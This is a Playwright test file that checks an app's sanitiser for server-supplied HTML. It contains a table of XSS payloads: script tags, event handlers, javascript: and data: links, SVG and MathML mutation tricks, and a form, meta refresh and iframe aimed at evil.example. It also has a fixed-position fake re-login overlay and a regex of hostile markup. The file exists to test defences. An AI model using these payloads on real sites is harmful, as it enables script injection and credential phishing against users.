import { test, expect, type App } from './helpers';

/** Shows server HTML as an article page does, over the home tab (src/testDemos/sharedParts.tsx). */
async function showHtml(app: App, html: string, liveLinks = false) {
  await app.page.evaluate(([h, l]) => (window as unknown as { __app: { demo(n: string, o: unknown): Promise<unknown> } }).__app.demo('html', { html: h, liveLinks: l }), [html, liveLinks] as const);
  await expect(app.top().getByRole('heading', { name: 'HTML' })).toBeVisible();
  return app.top().locator('.safe-html');
}

// Anything of these left in the output could run code, leave the page or take input.
const HOSTILE = /<script|<iframe|<form|<input|<meta|<style|<object|<embed|<base|<link|javascript:|data:text|\son\w+=|xlink:href/i;

const table: [string, string, string, boolean?][] = [
  ['a script', '<script>window.__pwned = 1</script><p>正文</p>', '正文'],
  ['event handlers', '<img src="x.png" onerror="window.__pwned = 1"><p onclick="window.__pwned = 1">正文</p>', '正文'],
  ['a javascript: link', '<a href="javascript:window.__pwned = 1">点我</a>', '点我', true],
  ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">点我</a>', '点我', true],
  ['an SVG script and handler', '<svg onload="window.__pwned = 1"><script>window.__pwned = 1</script><text y="20">图</text></svg>', '图'],
  ['an SVG link', '<svg><a xlink:href="javascript:window.__pwned = 1"><text y="20">点我</text></a></svg>', '点我', true],
  ['an SVG animation that sets a link', '<svg><a><animate attributeName="href" values="javascript:window.__pwned = 1"/><text y="20">点我</text></a></svg>', '点我'],
  ['MathML nesting that turns into markup', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 1">', ''],
  ['a form', '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>', '提交'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>', '正文'],
  ['an iframe', '<iframe src="https://evil.example/"></iframe><p>正文</p>', '正文'],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf"><p>正文</p>', '正文'],
  ['a style sheet and a linked one', '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.example/x.css"><p>正文</p>', '正文'],
  ['a base address', '<base href="https://evil.example/"><p>正文</p>', '正文'],
];

test('server HTML keeps its text and loses everything that could run, leave the page or take input', async ({ app }) => {
  await app.openAsResident();
  await expect(app.page.getByRole('tab', { name: '首页' })).toBeVisible();
  for (const [what, html, kept, liveLinks] of table) {
    const box = await showHtml(app, html, liveLinks);
    await expect(box, what).toContainText(kept);
    expect(await box.innerHTML(), what).not.toMatch(HOSTILE);
    await app.back();
  }
  expect(await app.page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
});

test.describe('positioned server HTML', () => {
  test.beforeEach(async ({ app }) => {
    await app.openAsResident();
    await expect(app.page.getByRole('tab', { name: '首页' })).toBeVisible();
  });

  test('a fixed overlay stays in the text and leaves the title bar usable; ordinary styles stay', async ({ app }) => {
    const box = await showHtml(app,
      '<p style="position:fixed;inset:0;z-index:99999;background:#fff;color:rgb(255, 0, 0);text-align:center;font-size:20px">系统通知：请重新登录</p>'
      + '<div style="position:absolute;top:-200px;left:0;width:100%;height:400px;background:#000">遮挡</div>'
      + '<div style="transform:translateY(-300px);height:300px;background:#000">移上去</div>');
    const notice = box.getByText('系统通知：请重新登录');
    await expect(notice).toHaveCSS('position', 'static');
    await expect(notice).toHaveCSS('color', 'rgb(255, 0, 0)');
    await expect(notice).toHaveCSS('text-align', 'center');
    await expect(notice).toHaveCSS('font-size', '20px');
    await expect(box.getByText('遮挡')).toHaveCSS('position', 'static');
    await app.screenshot('safe-html-overlay');

    // The title bar's back arrow is what a finger on it reaches, and it still closes the page.
    const back = app.top().getByRole('button', { name: '返回' });
    const at = (await back.boundingBox())!;
    const hit = await app.page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label'), [at.x + at.width / 2, at.y + at.height / 2]);
    expect(hit).toBe('返回');
    const title = (await app.top().locator('.title-bar').boundingBox())!;
    const content = (await box.boundingBox())!;
    expect(content.y).toBeGreaterThanOrEqual(title.y + title.height);
    await back.click();
    await expect(app.page.getByRole('tab', { name: '首页' })).toBeVisible();
  });
});
